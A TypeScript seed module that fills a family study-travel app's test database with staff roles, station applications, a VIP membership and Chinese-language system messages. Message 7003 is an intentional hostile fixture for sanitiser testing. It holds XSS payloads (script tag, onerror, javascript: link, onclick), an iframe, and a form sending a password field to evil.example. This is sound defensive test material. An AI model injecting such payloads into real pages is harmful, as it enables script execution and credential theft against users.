/*
 * Builds the staff roles, station applications, VIP membership and system messages. Two local
 * helpers fill in the repeated fields of roles and plain messages, and the roles of other seed
 * modules are appended to those written here. Messages are listed newest first, and all have a
 * null family_id.
 */
import { seedPicture } from './pictures'
import { ROLE_ACCOUNT } from './roles'
import { couponStaffRoles } from './coupons-accounts'
import { liveClassStaffRoles } from './live-classes'
import { academyStaffRoles } from './academy-accounts'
import { settlementStaffRoles } from './settlement-accounts'
import { stationStaffRoles } from './stations'
import type { CenterTables, StaffRole, SystemMessageRow } from '../store/rows'

/** The message whose body tries every trick the sanitiser must take out. */
export const HOSTILE_MESSAGE_ID = 7003

export function seedCenter(): CenterTables {
  // Fields in r are spread after the defaults and win, so a call names only what differs: the
  // station account gets is_personnel 1 and keeps status 0 and no teacher levels. The empty array
  // is created anew on each call, so rows never share one.
  const role = (account_id: number, r: Partial<StaffRole>): StaffRole => ({
    account_id,
    is_personnel: 0,
    status: 0,
    red_tips: 0,
    teacher_level: [],
    has_live: 0,
    ...r,
  })
  // Placed in the body of message 7001 inside a double-quoted attribute, so the path must not
  // contain a double quote. The tag there is upper case, which HTML treats the same as lower case.
  const poster = seedPicture('message-summer', '暑期游学季', 28)
  // The day is month and day with leading zeros, as in '12-05', and is pasted into the timestamp
  // unchecked. Without the zeros the text would no longer sort in time order. The body repeats the
  // title and subhead as two paragraphs.
  const plain = (id: number, day: string, title: string, subhead: string): SystemMessageRow => ({
    id,
    family_id: null,
    created_at: `2026-${day} 09:00:00`,
    type: 1,
    title,
    subhead,
    content: '',
    body: `<p>${title}</p><p>${subhead}</p>`,
  })
  // A teacher_level of [0] is not the same as an empty list: the volunteer holds level 0, while
  // accounts without a teaching post hold none, so test the length and not the value. Role lists
  // are concatenated without merging rows for the same account. In the messages, exactly one of
  // subhead and content is filled: 7002 and 7005 use content, the others subhead.
  return {
    staffRoles: [
      // The base seed's station account 13800003001.
      role(5, { is_personnel: 1 }),
      role(ROLE_ACCOUNT.master, { is_personnel: 3, red_tips: 1 }),
      role(ROLE_ACCOUNT.staff, { is_personnel: 1 }),
      role(ROLE_ACCOUNT.settlement, { is_personnel: 2 }),
      role(ROLE_ACCOUNT.tutor, { teacher_level: [2], has_live: 1 }),
      role(ROLE_ACCOUNT.guide, { teacher_level: [3] }),
      role(ROLE_ACCOUNT.workGroup, { teacher_level: [1] }),
      role(ROLE_ACCOUNT.volunteer, { teacher_level: [0] }),
      role(ROLE_ACCOUNT.closedStation, { is_personnel: 3, status: 1 }),
      ...couponStaffRoles(),
      ...liveClassStaffRoles(),
      ...settlementStaffRoles(),
      ...academyStaffRoles(),
      ...stationStaffRoles(),
    ],
    stationApplies: [
      { account_id: ROLE_ACCOUNT.master, type: 2 },
      { account_id: ROLE_ACCOUNT.closedStation, type: 2 },
      { account_id: ROLE_ACCOUNT.staff, type: 1 },
    ],
    vipMemberships: [{ family_id: 4015, end_time: '2027-08-31', saved: 128000 }],
    systemMessages: [
      {
        id: 7001,
        family_id: null,
        created_at: '2026-12-20 10:30:00',
        type: 1,
        title: '寒假游学报名开启',
        subhead: '冰雪哈尔滨、岭南文化之旅等线路已开放报名，点击查看详情。',
        content: '',
        body:
          `<h3>寒假游学报名开启</h3><p>今年寒假共开设 <b>6</b> 条游学线路，名额有限。</p>` +
          `<IMG SRC="${poster}" alt="暑期游学季"><p>报名请前往游学首页。</p>`,
      },
      {
        id: 7002,
        family_id: null,
        created_at: '2026-12-18 16:00:00',
        type: 8,
        title: '系统维护通知',
        subhead: '',
        content: '12月30日 02:00-04:00 系统维护，期间暂停服务。',
        body: '<p>12月30日 02:00-04:00 系统维护。</p>',
      },
      {
        id: HOSTILE_MESSAGE_ID,
        family_id: null,
        created_at: '2026-12-15 12:00:00',
        type: 1,
        title: '家长课堂回顾',
        subhead: '本期家长课堂的精彩内容。',
        content: '',
        body:
          '<p>本期家长课堂回顾</p>' +
          '<script>window.__pwned = true</script>' +
          '<img src="x" onerror="window.__pwned = true">' +
          '<a href="javascript:window.__pwned = true">查看课件</a>' +
          '<iframe src="https://evil.example/"></iframe>' +
          '<form action="https://evil.example/"><input name="pwd"></form>' +
          '<style>body{display:none}</style>' +
          '<p onclick="window.__pwned = true">感谢各位家长的参与。</p>',
      },
      {
        id: 7004,
        family_id: null,
        created_at: '2026-12-10 09:00:00',
        type: 3,
        title: '获得新勋章',
        subhead: '恭喜你获得「游学达人」勋章。',
        content: '',
        body: '<p>恭喜你获得「游学达人」勋章。</p>',
      },
      {
        id: 7005,
        family_id: null,
        created_at: '2026-12-08 09:00:00',
        type: 4,
        title: 'VIP会员权益更新',
        subhead: '',
        content: 'VIP家庭新增两条国际游学线路的会员价。',
        body: '<p>VIP家庭新增两条国际游学线路的会员价。</p>',
      },
      plain(7006, '12-05', '冬令营招募', '冬令营导学招募进行中。'),
      plain(7007, '12-01', '十二月游学日历', '本月游学活动一览。'),
      plain(7008, '11-25', '安全出行提醒', '冬季出行请注意保暖与安全。'),
      plain(7009, '11-20', '家庭日志征集', '分享你的游学日志，赢取奖学金。'),
      plain(7010, '11-15', '学期卡使用说明', '学期卡使用规则已更新。'),
      plain(7011, '11-10', '新功能上线', '小纸条功能已上线。'),
      plain(7012, '11-05', '欢迎使用Velqua', '开启你的家庭游学之旅。'),
    ],
  }
}
